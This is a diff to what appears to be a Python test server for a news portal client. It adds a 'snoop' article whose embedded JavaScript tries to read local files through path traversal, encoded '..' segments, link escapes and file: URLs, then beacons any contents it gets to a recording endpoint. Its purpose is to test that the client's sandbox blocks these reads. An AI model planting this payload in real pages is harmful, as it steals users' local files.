@@ -18,6 +18,10 @@ Test routes on the portal:
   /test/popup.html         opens a pop-up of the image server when loaded
   /test/blank.html         a target=_blank link (id "blank") to an article
   /test/status.html?text=T sets window.status to T (UTF-8, URL-encoded) on load
+  /test/snoop.shtml        an article whose script tries to read local files and
+                           reports what it got to /test/record
+  /test/record?...         records its query (answers with a 1x1 GIF)
+  /test/recorded           the recorded queries, one a line, oldest first
   /__ping                  "newstv-portal" (tells a test this server is up)
 """
 
@@ -48,6 +52,10 @@ TYPES = {
 TEXT_SUFFIXES = {".html", ".htm", ".shtml", ".txt", ".css", ".js"}
 
 stopping = threading.Event()
+recorded = []
+recorded_lock = threading.Lock()
+GIF = bytes.fromhex("47494638396101000100800000000000ffffff21f90401000000002c"
+                    "00000000010001000002024401003b")
 
 
 def gbk(text):
@@ -145,7 +153,132 @@ class Handler(BaseHTTPRequestHandler):
                 "<p>状态文字</p>",
                 "<script>window.onload = function () { window.status = '%s'; };</script>" % escaped,
             ]), HTML_TYPE)
+        if path == "/test/snoop.shtml":
+            return self.send_bytes(snoop_article(portal), HTML_TYPE)
+        if path == "/test/record":
+            with recorded_lock:
+                recorded.append(urllib.parse.unquote(urllib.parse.urlsplit(self.path).query))
+            return self.send_bytes(GIF, "image/gif")
+        if path == "/test/recorded":
+            with recorded_lock:
+                text = "".join(line + "\n" for line in recorded)
+            return self.send_bytes(text.encode("utf-8"), "text/plain; charset=utf-8")
         self.send_bytes(test_page("404", ["<p>Not found</p>"]), HTML_TYPE, 404)
+
+
+# What a hostile article tries once it is shown from a local file: read local
+# files (outside the drive root, inside it, through "..", through a link that
+# leads out) by XMLHttpRequest, fetch, a frame and an image, through the page's
+# own scheme and file:, and send whatever it got to the portal. Each attempt
+# is reported as "leak" (with what it read) or "blocked"; "probe=done" comes
+# after all other reports have arrived.
+SNOOP_SCRIPT = r"""<script>
+(function () {
+  var portal = '%s';
+  var where = location.protocol;
+  function report(fields) {
+    return new Promise(function (resolve) {
+      var query = ['where=' + encodeURIComponent(where)];
+      for (var key in fields) query.push(key + '=' + encodeURIComponent(fields[key]));
+      var image = new Image();
+      image.onload = image.onerror = function () { resolve(); };
+      image.src = portal + '/test/record?' + query.join('&') + '&r=' + Math.random();
+    });
+  }
+  var href = location.href;
+  var at = href.indexOf('/c/WINDOWS/');
+  var root = at >= 0 ? href.substring(0, at) : 'newstv-file:/unknown/drives';
+  var scheme = root.substring(0, root.indexOf(':') + 1);
+  var rootPath = root.substring(scheme.length);
+  var scratch = rootPath.substring(0, rootPath.lastIndexOf('/'));
+  var texts = [
+    scheme + '/etc/hostname',
+    scheme + scratch + '/outside.txt',
+    root + '/c/secret.dat',
+    root + '/c/news.dat',
+    root + '/c/../../outside.txt',
+    root + '/c/%%2e%%2e/%%2e%%2e/outside.txt',
+    root + '/c/link.txt',
+    'file:///etc/hostname',
+    'file://' + scratch + '/outside.txt',
+    'file://' + rootPath + '/c/secret.dat'
+  ];
+  var images = [
+    root + '/c/secret.gif',
+    root + '/c/../../outside.gif',
+    root + '/c/link.gif',
+    scheme + scratch + '/outside.gif',
+    'file://' + rootPath + '/c/secret.gif',
+    'file://' + scratch + '/outside.gif'
+  ];
+  function settle(promise) {
+    return Promise.race([promise, new Promise(function (resolve) {
+      setTimeout(function () { resolve(null); }, 8000);
+    })]).catch(function () { return null; });
+  }
+  function viaXhr(url) {
+    return new Promise(function (resolve) {
+      var request = new XMLHttpRequest();
+      request.onload = function () { resolve(request.responseText); };
+      request.onerror = function () { resolve(null); };
+      try { request.open('GET', url); request.send(); } catch (e) { resolve(null); }
+    });
+  }
+  function viaFetch(url) {
+    try {
+      return fetch(url).then(function (r) { return r.text(); }, function () { return null; });
+    } catch (e) { return Promise.resolve(null); }
+  }
+  function viaFrame(url) {
+    return new Promise(function (resolve) {
+      var frame = document.createElement('iframe');
+      frame.style.width = frame.style.height = '1px';
+      frame.onload = function () {
+        var text = null;
+        try { text = frame.contentDocument.documentElement.textContent; } catch (e) {}
+        resolve(text);
+      };
+      frame.src = url;
+      document.body.appendChild(frame);
+    });
+  }
+  function viaImage(url) {
+    return new Promise(function (resolve) {
+      var image = new Image();
+      image.onload = function () { resolve('image ' + image.naturalWidth + 'x' + image.naturalHeight); };
+      image.onerror = function () { resolve(null); };
+      image.src = url;
+    });
+  }
+  function attempt(method, read, url) {
+    return settle(read(url)).then(function (text) {
+      if (text) return report({leak: method + ' ' + url, data: String(text).substring(0, 200)});
+      return report({blocked: method + ' ' + url});
+    });
+  }
+  function run() {
+    var attempts = [];
+    texts.forEach(function (url) {
+      attempts.push(attempt('xhr', viaXhr, url));
+      attempts.push(attempt('fetch', viaFetch, url));
+      attempts.push(attempt('frame', viaFrame, url));
+    });
+    images.forEach(function (url) { attempts.push(attempt('image', viaImage, url)); });
+    Promise.all(attempts).then(function () {
+      report({probe: 'done', attempts: attempts.length});
+    });
+  }
+  report({probe: 'start', href: href});
+  window.addEventListener('load', function () { setTimeout(run, 100); });
+})();
+</script>"""
+
+
+def snoop_article(portal):
+    paragraphs = ['<p>第%d段：本市今日天气晴朗，市民纷纷外出踏青，公园里游人如织。</p>' % n
+                  for n in range(1, 61)]
+    return test_page("本地文件测试", ["<h2>本地文件测试文章</h2>"] + paragraphs +
+                     [SNOOP_SCRIPT % portal])
 
 
 def main():
